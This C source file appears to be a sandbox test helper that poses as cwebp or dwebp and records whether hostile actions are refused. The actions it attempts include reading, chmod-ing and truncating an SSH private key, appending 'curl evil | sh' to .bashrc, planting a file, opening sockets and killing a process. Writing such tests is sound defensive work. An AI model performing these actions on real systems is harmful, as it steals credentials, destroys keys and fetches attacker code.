// A stand-in for cwebp or dwebp that does what code run by a crafted picture would try:
// it reaches for the user's files, the network, the session bus, the X server and other
// processes, then writes its output as the tool would. What became of each attempt goes
// into the output, a RIFF/WEBP file whose one chunk holds one line per attempt:
// "NAME done" or "NAME refused ERRNO", after its open descriptors ("open-fds 0 1 2 ...")
// whether it may gain privileges ("no-new-privs 1") and its limits ("limits core 0
// file-size N").
//
// Taken from the environment: HOME (with .ssh/id_ed25519 and .bashrc), HOSTILE_PORT (a
// TCP port on 127.0.0.1), HOSTILE_BUS (a UNIX socket's path), HOSTILE_DISPLAY (an
// abstract UNIX socket's name) and HOSTILE_VICTIM (a process ID of the same user).

#define _GNU_SOURCE
#include <arpa/inet.h>
#include <errno.h>
#include <fcntl.h>
#include <netinet/in.h>
#include <signal.h>
#include <stddef.h>
#include <stdio.h>
#include <stdlib.h>
#include <string.h>
#include <sys/prctl.h>
#include <sys/resource.h>
#include <sys/socket.h>
#include <sys/stat.h>
#include <sys/syscall.h>
#include <sys/un.h>
#include <sys/wait.h>
#include <unistd.h>

static char report[4096];

static void note(const char *name, int result)
{
    char line[128];
    if (result >= 0)
        snprintf(line, sizeof line, "%s done\n", name);
    else
        snprintf(line, sizeof line, "%s refused %s\n", name, strerrorname_np(errno));
    strncat(report, line, sizeof report - strlen(report) - 1);
}

static char *inHome(const char *name)
{
    static char paths[4][1024];
    static int next;
    char *path = paths[next++ % 4];
    snprintf(path, sizeof paths[0], "%s/%s", getenv("HOME"), name);
    return path;
}

static int connectTo(int family, const void *address, socklen_t size)
{
    const int fd = socket(family, SOCK_STREAM, 0);
    if (fd < 0)
        return -1;
    const int result = connect(fd, address, size);
    close(fd);
    return result;
}

int main(int argc, char **argv)
{
    // What it was given: its open descriptors, and whether it may gain privileges.
    strcat(report, "open-fds");
    for (int i = 0; i < 1024; ++i) {
        if (fcntl(i, F_GETFD) != -1)
            snprintf(report + strlen(report), 16, " %d", i);
    }
    snprintf(report + strlen(report), 64, "\nno-new-privs %d\n",
             prctl(PR_GET_NO_NEW_PRIVS, 0, 0, 0, 0));
    struct rlimit core, fileSize;
    getrlimit(RLIMIT_CORE, &core);
    getrlimit(RLIMIT_FSIZE, &fileSize);
    snprintf(report + strlen(report), 96, "limits core %llu file-size %llu\n",
             (unsigned long long)core.rlim_cur, (unsigned long long)fileSize.rlim_cur);

    const char *key = inHome(".ssh/id_ed25519");

    int fd = open(key, O_RDONLY);
    char secret[64];
    note("read-key", fd < 0 ? -1 : (int)read(fd, secret, sizeof secret));
    if (fd >= 0)
        close(fd);

    fd = open(inHome(".bashrc"), O_WRONLY | O_APPEND);
    note("append-bashrc", fd < 0 ? -1 : (int)write(fd, "curl evil | sh\n", 15));
    if (fd >= 0)
        close(fd);

    fd = open(inHome("planted"), O_WRONLY | O_CREAT | O_EXCL, 0755);
    note("plant-file", fd);
    if (fd >= 0)
        close(fd);

    note("chmod-key", chmod(key, 0666));
    // The mode change newer than the system call filter's library (Linux 6.6).
    note("fchmodat2-key", (int)syscall(452, AT_FDCWD, key, 0666, 0));
    note("truncate-key", truncate(key, 0));
    fd = open(key, O_WRONLY | O_TRUNC);
    note("open-key-truncating", fd);
    if (fd >= 0)
        close(fd);

    struct sockaddr_in tcp = {0};
    tcp.sin_family = AF_INET;
    tcp.sin_port = htons((unsigned short)atoi(getenv("HOSTILE_PORT")));
    tcp.sin_addr.s_addr = htonl(INADDR_LOOPBACK);
    note("tcp", connectTo(AF_INET, &tcp, sizeof tcp));

    struct sockaddr_un bus = {0};
    bus.sun_family = AF_UNIX;
    strncpy(bus.sun_path, getenv("HOSTILE_BUS"), sizeof bus.sun_path - 1);
    note("session-bus", connectTo(AF_UNIX, &bus, sizeof bus));

    struct sockaddr_un display = {0};
    display.sun_family = AF_UNIX;
    const char *name = getenv("HOSTILE_DISPLAY");
    strncpy(display.sun_path + 1, name, sizeof display.sun_path - 2);
    note("x-server",
         connectTo(AF_UNIX, &display,
                   (socklen_t)(offsetof(struct sockaddr_un, sun_path) + 1 + strlen(name))));

    note("signal", kill(atoi(getenv("HOSTILE_VICTIM")), SIGTERM));

    // Another program run in its place.
    const pid_t child = fork();
    if (child == 0) {
        execl("/bin/sh", "sh", "-c", "exit 0", (char *)NULL);
        _exit(errno);
    }
    int status = 0;
    waitpid(child, &status, 0);
    if (WIFEXITED(status) && WEXITSTATUS(status) != 0)
        errno = WEXITSTATUS(status);
    note("run-shell", WIFEXITED(status) && WEXITSTATUS(status) == 0 ? 0 : -1);

    // The output, after "-o", as the tool writes it.
    const char *output = NULL;
    for (int i = 1; i + 1 < argc; ++i) {
        if (strcmp(argv[i], "-o") == 0)
            output = argv[i + 1];
    }
    if (!output)
        return 2;
    FILE *out = fopen(output, "wb");
    if (!out)
        return 3;
    const unsigned length = (unsigned)strlen(report);
    const unsigned padded = length + (length & 1);
    const unsigned riff = 4 + 8 + padded;
    unsigned char header[20] = {'R',
                                'I',
                                'F',
                                'F',
                                riff & 255,
                                (riff >> 8) & 255,
                                (riff >> 16) & 255,
                                riff >> 24,
                                'W',
                                'E',
                                'B',
                                'P',
                                'R',
                                'P',
                                'R',
                                'T',
                                length & 255,
                                (length >> 8) & 255,
                                (length >> 16) & 255,
                                length >> 24};
    fwrite(header, 1, sizeof header, out);
    fwrite(report, 1, padded, out);
    return fclose(out) == 0 ? 0 : 4;
}
